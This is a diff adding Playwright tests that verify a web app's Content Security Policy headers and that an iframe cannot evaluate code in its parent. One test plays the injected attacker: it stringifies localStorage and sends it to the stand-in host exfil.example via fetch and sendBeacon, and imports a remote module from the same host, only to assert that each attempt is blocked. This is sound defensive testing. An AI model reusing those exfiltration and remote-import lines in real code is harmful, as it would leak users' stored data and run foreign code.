@@ -1,0 +1,114 @@
+import { expect, test } from '@playwright/test';
+import type { Page } from '@playwright/test';
+
+const INTRODUCTION = '/custompage_1681971838_2ba0174a78';
+const pageScreen = (page: Page) => page.getByRole('region', { name: 'Web view page', exact: true });
+const content = (page: Page) => pageScreen(page).locator('iframe').contentFrame();
+
+/** Requests that left for a host the app has no business with; a test fails if any arrive. */
+async function watchForeignHost(page: Page): Promise<string[]> {
+  const reached: string[] = [];
+  await page.context().route('https://exfil.example/**', (route) => {
+    reached.push(route.request().url());
+    return route.fulfill({ status: 200, body: 'ok', headers: { 'access-control-allow-origin': '*' } });
+  });
+  return reached;
+}
+
+test("the app's document carries the policy in its markup and as a header; its local pages do not", async ({
+  page,
+}) => {
+  const response = await page.goto('./');
+  const header = (await response?.allHeaders())?.['content-security-policy'] ?? '';
+  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+  expect(meta).toContain("object-src 'none'");
+  expect(meta).toContain("base-uri 'self'");
+  expect(meta).toMatch(/connect-src 'self' http:\/\/127\.0\.0\.1:\d+/);
+  expect(header).toBe(`${meta}; frame-ancestors 'none'`);
+  expect((await response?.allHeaders())?.['x-content-type-options']).toBe('nosniff');
+
+  const local = await page.request.get(`downloaded_assets${INTRODUCTION}/index.html`);
+  expect(local.headers()['content-security-policy']).toBeUndefined();
+});
+
+test("a script injected into the app's document reaches no other host and cannot run more code", async ({
+  page,
+}) => {
+  const reached = await watchForeignHost(page);
+  await page.goto('./');
+  await expect(page.getByRole('region', { name: 'Dashboard page', exact: true })).toBeVisible();
+  const outcome = await page.evaluate(async () => {
+    const violations: string[] = [];
+    document.addEventListener('securitypolicyviolation', (event) =>
+      violations.push(event.effectiveDirective),
+    );
+    const stolen = encodeURIComponent(JSON.stringify({ ...localStorage }));
+    const fetched = await fetch(`https://exfil.example/steal?d=${stolen}`, { mode: 'no-cors' }).then(
+      () => 'sent',
+      () => 'refused',
+    );
+    const moduleUrl = 'https://exfil.example/module.js';
+    const imported = await import(/* @vite-ignore */ moduleUrl).then(
+      () => 'ran',
+      () => 'refused',
+    );
+    let evaluated = 'ran';
+    try {
+      eval('1 + 1');
+    } catch (error) {
+      evaluated = (error as Error).name;
+    }
+    const inline = document.createElement('script');
+    inline.textContent = 'window.injectedRan = true';
+    document.head.append(inline);
+    // Queued either way; the policy stops it before it leaves.
+    navigator.sendBeacon('https://exfil.example/beacon', stolen);
+    await new Promise((resolve) => setTimeout(resolve, 200));
+    return {
+      fetched,
+      imported,
+      evaluated,
+      inlineRan: 'injectedRan' in window,
+      violations: [...new Set(violations)].sort(),
+    };
+  });
+  expect(outcome).toEqual({
+    fetched: 'refused',
+    imported: 'refused',
+    evaluated: 'EvalError',
+    inlineRan: false,
+    violations: ['connect-src', 'script-src', 'script-src-elem'],
+  });
+  expect(reached).toEqual([]);
+});
+
+test('a local page keeps its own freedom but cannot evaluate code in the app through parent', async ({
+  page,
+}) => {
+  await page.goto(`harness.html?route=${INTRODUCTION}`);
+  await expect(content(page).getByRole('heading', { level: 1 })).toHaveText('Introduction');
+  const outcome = await content(page)
+    .locator('body')
+    .evaluate(() => {
+      const attempt = (run: () => unknown): string => {
+        try {
+          return String(run());
+        } catch (error) {
+          return (error as Error).name;
+        }
+      };
+      const app = window.parent as Window & typeof globalThis;
+      return {
+        own: attempt(() => eval('20 + 22')),
+        parentEval: attempt(() => app.eval('window.parentRan = 1')),
+        parentFunction: attempt(() => new app.Function('return 1')()),
+        parentRan: 'parentRan' in app,
+      };
+    });
+  expect(outcome).toEqual({
+    own: '42',
+    parentEval: 'EvalError',
+    parentFunction: 'EvalError',
+    parentRan: false,
+  });
+});
